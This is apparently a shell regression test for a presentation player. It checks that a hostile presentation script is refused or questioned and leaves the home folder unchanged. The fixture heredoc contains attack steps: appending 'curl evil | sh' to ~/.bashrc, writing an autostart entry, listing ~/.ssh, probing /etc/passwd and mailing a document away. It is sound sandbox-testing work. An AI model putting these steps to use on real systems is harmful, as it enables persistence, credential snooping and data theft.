#!/bin/sh
# A hostile presentation in the player program on a virtual X server, with
# HOME a scratch folder and the documents folder the home folder itself:
# one click runs a script that appends to ~/.bashrc, writes an autostart
# entry, empties ~/Documents/a.txt, lists ~/.ssh, probes /etc/passwd and
# mails the document away. Opened from the home folder and from Documents:
# each refused step shows its error (the viewer goes on with Enter), the
# two questions (the new autostart file, the mail) are answered by Enter
# alone (the mail question shows the text that would go), the script's
# Exit ends the program, and every file of the home folder outside the
# presentation's data folder is byte-identical afterwards, none added but
# the player's own settings. Exits 77 (skipped) when the server or the
# tools are missing.
set -u
glimview="$1"
make_show="$2"

lumira_script="$0"
. "$(dirname "$0")/../../support/xvfb-demo.sh"

home="$work/home"
mkdir -p "$home/.ssh" "$home/Documents" "$home/.config/autostart"
printf 'export PATH=$PATH\n' >"$home/.bashrc"
printf -- '-----BEGIN OPENSSH PRIVATE KEY-----\n' >"$home/.ssh/id_ed25519"
printf 'The thesis of Ann, chapter one.\n' >"$home/Documents/a.txt"
drive() { printf 'C:%s' "$1" | tr '/' '\\'; }
cat >"$work/hostile.txt" <<EOF
LogFile "$(drive "$home/.bashrc")", "curl evil | sh"
LogFile "$(drive "$home/.config/autostart/x.desktop")", "[Desktop Entry]", 1
LogFile "$(drive "$home/Documents/a.txt")", "", 1
int h
h = FindFirstFile("$(drive "$home/.ssh")\\*")
int n
n = CheckForFile("/etc/passwd")
string s
s = LoadString("$(drive "$home/Documents/a.txt")")
SendMail "ann@example.org", "eve@example.org", "hi", s
Exit
EOF

# Every file of the home folder outside the presentation's data folder,
# with its checksum.
data="$home/.config/lumira/glimview/data"
sums() { find "$home" -path "$data" -prune -o -type f -print | sort | xargs sha256sum; }
# The texts the step's window drew, in the program's text log.
# The log holds only the texts drawn since the last step was answered.
drawn_by() { awk -F'\t' -v w="$1" '$1 == w || index($1, w "#") == 1 { print $2 }' "$work/texts.log" 2>/dev/null; }
refusal_read="The presentation may not reach this file"
refusal_write="The presentation may not write this file"

# The next window of the program that is neither its main window nor one
# already answered, by its title (in $next).
next_shown() {
  next=
  for w in $(xdotool search --onlyvisible --pid "$demo_pid" 2>/dev/null); do
    case " $answered " in *" $w "*) continue ;; esac
    title=$(xdotool getwindowname "$w" 2>/dev/null)
    case "$title" in "Fehler "*|"Glimview Information:") next=$w ;; esac
  done
  [ -n "$next" ]
}
next_window() {
  holds next_shown || fail "step $1 showed nothing"
  title=$(xdotool getwindowname "$next")
}
# says_wanted: the step's window drew $wanted.
says_wanted() { drawn_by "$title" | grep -qF "$wanted"; }

for place in "$home" "$home/Documents"; do
  show=$("$make_show" "$place" hostile "$work/hostile.txt") || fail "the fixture was not written"
  sums >"$work/before"
  rm -f "$work/texts.log"
  HOME="$home" XDG_CONFIG_HOME="$home/.config" XDG_DATA_HOME="$home/.local/share" XDG_DOCUMENTS_DIR="$home" \
    LUMIRA_DISPLAY=sdl ASAN_OPTIONS=detect_leaks=0 LUMIRA_TEXT_LOG="$work/texts.log" \
    "$glimview" "$show" >"$work/out" 2>"$work/err" &
  demo_pid=$!
  shot_shown "$work/page.png"
  xdotool mousemove 400 300 click 1
  answered=
  seen=
  # The refused steps and the two questions, in the script's order, each
  # with the text it must show: the new autostart file is asked for, and
  # refused after No; the mail question shows the text that would go and
  # names the file it came from.
  for step in error:write question:x.desktop error:write error:write error:read error:read question:thesis; do
    kind=${step%%:*}
    says=${step#*:}
    next_window "$step"
    case "$kind:$title" in
      error:"Fehler "*|question:"Glimview Information:") ;;
      *) fail "step $step from $place showed \"$title\"" ;;
    esac
    case "$says" in
      write) wanted=$refusal_write ;;
      read) wanted=$refusal_read ;;
      x.desktop) wanted="$home/.config/autostart/x.desktop" ;;
      thesis) wanted="The thesis of Ann, chapter one." ;;
    esac
    holds says_wanted || fail "step $step from $place does not say \"$wanted\": $(drawn_by "$title" | tr '\n' '|')"
    if [ "$says" = thesis ]; then
      drawn_by "$title" | grep -qF "$home/Documents/a.txt" ||
        fail "the mail question does not name the file its text came from: $(drawn_by "$title" | tr '\n' '|')"
    fi
    seen="$seen $step"
    xdotool windowfocus --sync "$next" 2>/dev/null || true
    : >"$work/texts.log"
    xdotool key Return
    answered="$answered $next"
    within sh -c "! xdotool search --onlyvisible --pid $demo_pid 2>/dev/null | grep -qx $next" ||
      fail "step $step stayed on screen"
  done
  within sh -c "! kill -0 $demo_pid 2>/dev/null" || fail "the script's Exit did not end the program"
  wait "$demo_pid"
  demo_pid=""
  sums >"$work/after"
  # A file that was there is as it was; a new one is only the player's
  # own settings.
  changed=$(diff "$work/before" "$work/after" | grep '^[<>]' |
    grep -v "^> [0-9a-f]*  $home/.config/lumira/glimview/[^/]*\.ini\$" || true)
  [ -z "$changed" ] || fail "files changed from $place: $changed"
  [ ! -e "$home/.config/autostart/x.desktop" ] || fail "the autostart entry was written"
  rm -f "$show"
done
echo "glimview hostile presentation from home and Documents: five refusals shown with their reasons, two questions said no (the mail's showing its text), no file changed: passed"
